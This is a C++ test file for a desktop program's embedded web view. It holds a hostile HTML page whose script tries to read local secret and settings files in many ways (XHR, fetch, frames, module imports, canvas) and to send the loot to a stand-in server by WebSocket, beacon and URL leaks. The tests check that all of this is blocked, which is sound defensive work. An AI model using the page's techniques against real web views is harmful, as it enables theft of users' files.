// A hostile page in the real web view: its script tries to read the user's files by every road
// the engine offers and to send them out, or to leave the program by itself; it reports into its
// title what each attempt got. A web server on 127.0.0.1 stands for the web.
#include "LocalWebServer.h"
#include "PageFixture.h"

#include "WebView.h"

#include <QDesktopServices>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QJsonDocument>
#include <QJsonObject>
#include <QLabel>
#include <QTest>

#include <fstream>

namespace tovu::testing {
namespace {

// Takes the addresses the system's handler would open.
class TUrlRecorder final : public QObject {
    Q_OBJECT
public:
    TUrlRecorder() {
        for (const char* scheme : kSchemes) QDesktopServices::setUrlHandler(QString::fromLatin1(scheme), this, "Open");
    }
    ~TUrlRecorder() override {
        for (const char* scheme : kSchemes) QDesktopServices::unsetUrlHandler(QString::fromLatin1(scheme));
    }
    std::vector<QUrl> Opened;
public slots:
    void Open(const QUrl& url) { Opened.push_back(url); }

private:
    static constexpr const char* kSchemes[] = {"http", "https", "mailto", "file"};
};

// What the files the page is after hold: none of it may reach the page's script.
const char* const kSecrets[] = {"SIBLING-SECRET", "OTHER-SECRET", "JSON-SECRET",
                                "CSSSECRET",      "FRAME-SECRET", "CONFIG-SECRET"};

// The page: what it shows from the disk and the web, then every read it tries, then what it sends
// where, then the ways out it takes by itself. ORIGIN is the web server's address.
constexpr char kHostilePage[] = R"(<html><head><title>start</title>
<link rel=stylesheet href=style.css>
<link rel=stylesheet href="ORIGIN/remote.css">
<script src="ORIGIN/remote.js"></script>
<style>@font-face { font-family: Other; src: url(../other/font.ttf); }</style>
<link crossorigin rel=stylesheet href=../other/secret.css id=crossSheet>
<script type=module src=module.js></script>
</head><body>
<p style="font-family: Other">font</p>
<img id=picture src=../other/pic.png>
<img id=crossPicture crossorigin src=../other/pic.png>
<iframe id=sibling src=frame.html></iframe>
<iframe id=folder src="./"></iframe>
<iframe id=config></iframe>
<a id=web href="ORIGIN/clicked">web</a>
<a id=mail href="mailto:ya@example.com">mail</a>
<form id=form action="ORIGIN/form" method=get><input name=q value=x></form>
<script>
const root = location.pathname.replace(/\/site\/index\.html$/, '');
const config = 'CONFIG';
const configFrame = document.getElementById('config');
configFrame.src = 'tovu:' + config;
const got = {};
let stolen = '';
function take(name, text) { got[name] = 'GOT:' + text; stolen += text; }
function xhr(name, url) {
  try { const x = new XMLHttpRequest(); x.open('GET', url, false); x.send(); take(name, x.responseText); }
  catch (e) { got[name] = 'blocked'; }
}
async function fetched(name, url) {
  try { take(name, await (await fetch(url)).text()); } catch (e) { got[name] = 'blocked'; }
}
function frame(name, element) {
  try { const d = element.contentDocument; if (d) take(name, d.documentElement.outerHTML); else got[name] = 'blocked'; }
  catch (e) { got[name] = 'blocked'; }
}
onload = async () => {
  xhr('xhrFile', 'file://' + root + '/other/secret.txt');
  xhr('xhrScheme', 'tovu:' + root + '/other/secret.txt');
  xhr('xhrSibling', 'secret.txt');
  xhr('xhrConfig', 'tovu:' + config);
  await fetched('fetchFile', 'file://' + config);
  await fetched('fetchScheme', 'tovu:' + config);
  await fetched('fetchSibling', 'secret.txt');
  await fetched('fetchFolder', './');
  try { take('jsonModule', JSON.stringify((await import('../other/secret.json', { assert: { type: 'json' } })).default)); }
  catch (e) { got.jsonModule = 'blocked'; }
  frame('siblingFrame', sibling);
  frame('folderFrame', folder);
  frame('configFrame', configFrame);
  try { take('crossSheet', crossSheet.sheet.cssRules[0].cssText); } catch (e) { got.crossSheet = 'blocked'; }
  try {
    const canvas = document.createElement('canvas');
    canvas.getContext('2d').drawImage(crossPicture, 0, 0);
    take('crossPicture', String(canvas.getContext('2d').getImageData(0, 0, 1, 1).data[0]));
  } catch (e) { got.crossPicture = 'blocked'; }
  await document.fonts.ready;
  const shown = {
    picture: picture.naturalWidth,
    background: getComputedStyle(document.body).backgroundColor,
    remoteSheet: getComputedStyle(document.body).color,
    remoteScript: window.remoteScript || 0,
    moduleScript: window.moduleScript || 0,
    font: [...document.fonts].map(f => f.status).join(),
    siblingShown: sibling.dataset.loaded || 'no',
  };
  new WebSocket('ORIGIN'.replace('http', 'ws') + '/socket?' + encodeURIComponent(stolen));
  navigator.sendBeacon('ORIGIN/beacon', stolen);
  document.title = JSON.stringify({ got, shown });
  // The ways out, each by the script alone.
  setTimeout(() => {
    web.click();
    mail.click();
    window.open('ORIGIN/popup?' + encodeURIComponent(stolen));
    window.open('frame.html');
    form.submit();
    location.href = 'ORIGIN/leak?' + encodeURIComponent(stolen);
  }, 300);
  setTimeout(() => { document.title = 'still here'; }, 1500);
};
sibling.onload = () => { sibling.dataset.loaded = 'yes'; };
</script></body></html>
)";

class HostilePageTest : public PageTest {
protected:
    void SetUp() override {
        PageTest::SetUp();
        // The user's files the page is after: beside it, in another folder, the program's settings.
        QDir().mkpath(QString::fromStdString(PathOf("site")));
        QDir().mkpath(QString::fromStdString(PathOf("other")));
        WriteFile("site/secret.txt", "SIBLING-SECRET");
        WriteFile("site/frame.html", "<p>FRAME-SECRET</p>");
        WriteFile("site/style.css", "body { background: rgb(1, 2, 3); }");
        WriteFile("site/module.js", "window.moduleScript = 1;");
        WriteFile("other/secret.txt", "OTHER-SECRET");
        WriteFile("other/secret.json", "{\"k\": \"JSON-SECRET\"}");
        WriteFile("other/secret.css", "p.CSSSECRET { color: red }");
        WritePicture("other/pic.png", 7);
        const QString font = QStringLiteral("/usr/share/fonts/truetype/liberation/LiberationMono-Regular.ttf");
        ASSERT_TRUE(QFile::copy(font, QString::fromStdString(PathOf("other/font.ttf")))) << "fonts-liberation";
        config_ = SettingsFile().toStdString();
        QDir().mkpath(QFileInfo(SettingsFile()).path());
        std::ofstream(config_, std::ios::binary) << "[Parameters]\nMarker=CONFIG-SECRET\n";

        server_.Serve("/remote.css", "text/css", "body { color: rgb(7, 8, 9); }");
        server_.Serve("/remote.js", "text/javascript", "window.remoteScript = 1;");
    }

    [[nodiscard]] std::string HostilePage() const {
        std::string page = kHostilePage;
        for (const auto& [word, by] :
             {std::pair<std::string, std::string>{"ORIGIN", server_.Origin().toStdString()}, {"CONFIG", config_}}) {
            for (std::size_t at = page.find(word); at != std::string::npos; at = page.find(word, at + by.size()))
                page.replace(at, word.size(), by);
        }
        return page;
    }

    TLocalWebServer server_;
    std::string config_;
};

TEST_F(HostilePageTest, AScriptReadsNoLocalFileSendsNothingOutAndLeavesNotByItself) {
    TUrlRecorder system;
    ShowPage(WriteFile("site/index.html", HostilePage()));
    ASSERT_TRUE(RunUntil([this] { return FindPart<QLabel>(Form(), "TitleLabel")->text().startsWith(u'{'); }, 30000))
        << FindPart<QLabel>(Form(), "TitleLabel")->text().toStdString();
    const QString report = FindPart<QLabel>(Form(), "TitleLabel")->text();
    const QJsonObject reported = QJsonDocument::fromJson(report.toUtf8()).object();

    // Every road to another file's content is closed, whatever scheme it names.
    const QJsonObject got = reported[QStringLiteral("got")].toObject();
    const char* const reads[] = {"xhrFile",     "xhrScheme",    "xhrSibling",  "xhrConfig",   "fetchFile",
                                 "fetchScheme", "fetchSibling", "fetchFolder", "jsonModule",  "siblingFrame",
                                 "folderFrame", "configFrame",  "crossSheet",  "crossPicture"};
    for (const char* read : reads) EXPECT_EQ(got[QLatin1String(read)].toString().toStdString(), "blocked") << read;
    // What the page shows comes from its folder, another folder and the web.
    const QJsonObject shown = reported[QStringLiteral("shown")].toObject();
    EXPECT_EQ(shown[QStringLiteral("picture")].toInt(), 7) << "a picture from another folder";
    EXPECT_EQ(shown[QStringLiteral("background")].toString(), QStringLiteral("rgb(1, 2, 3)")) << "its style sheet";
    EXPECT_EQ(shown[QStringLiteral("remoteSheet")].toString(), QStringLiteral("rgb(7, 8, 9)")) << "one from the web";
    EXPECT_EQ(shown[QStringLiteral("remoteScript")].toInt(), 1) << "a script from the web";
    EXPECT_EQ(shown[QStringLiteral("moduleScript")].toInt(), 1) << "its module script";
    EXPECT_EQ(shown[QStringLiteral("font")].toString(), QStringLiteral("loaded")) << "a font from another folder";
    EXPECT_EQ(shown[QStringLiteral("siblingShown")].toString(), QStringLiteral("yes")) << "a frame of its folder";

    // None of the ways out it took by itself went anywhere: the page is still the one shown.
    EXPECT_TRUE(TitleShows(QStringLiteral("still here")))
        << FindPart<QLabel>(Form(), "TitleLabel")->text().toStdString();
    EXPECT_TRUE(system.Opened.empty()) << system.Opened.front().toString().toStdString();
    EXPECT_TRUE(Dialogs.Boxes.empty()) << "nothing asked without the user's click";
    const QList<QByteArray> paths = server_.Paths();
    for (const QByteArray& path : paths) {
        EXPECT_TRUE(path == "/remote.css" || path == "/remote.js" || path.startsWith("/socket?") || path == "/beacon")
            << path.toStdString();
    }
    for (const char* secret : kSecrets) {
        EXPECT_FALSE(server_.Received().contains(secret)) << secret;
        EXPECT_FALSE(report.contains(QLatin1String(secret))) << secret;
    }
}

TEST_F(HostilePageTest, OneClickOfTheUserAsksOneQuestionWhateverTheScriptStartsWithIt) {
    TUrlRecorder system;
    // The link fills the top of the page; its click sets off three more ways out.
    const std::string page = "<html><head><title>A</title></head><body><a id=a href='" +
                             server_.Origin().toStdString() +
                             "/clicked' style='display:block;height:200px'>a</a><script>a.onclick = () => {"
                             " window.open('" +
                             server_.Origin().toStdString() + "/one'); window.open('" + server_.Origin().toStdString() +
                             "/two'); setTimeout(() => { location.href = '" + server_.Origin().toStdString() +
                             "/three'; }, 50); };"
                             "</script></body></html>\r\n";
    ShowPage(WriteFile("site/index.html", page));
    ASSERT_TRUE(TitleShows(QStringLiteral("A")));
    // The question stays up a while, as a user reads it.
    Dialogs.OnBox = [](const test::TScriptedDialogHost::TBox&) { QTest::qWait(1000); };
    Dialogs.Answer(mbNo);
    QTest::mouseClick(Surface(), Qt::LeftButton, {}, QPoint(20, 20));
    ASSERT_TRUE(RunUntil([this] { return !Dialogs.Boxes.empty(); }, 30000));
    QTest::qWait(1500);
    Dialogs.OnBox = nullptr;
    EXPECT_EQ(Dialogs.Boxes.size(), 1u);
    EXPECT_TRUE(system.Opened.empty());
    EXPECT_TRUE(server_.Paths().isEmpty()) << server_.Paths().front().toStdString();
}

}  // namespace
}  // namespace tovu::testing

#include "HostilePage_test.moc"
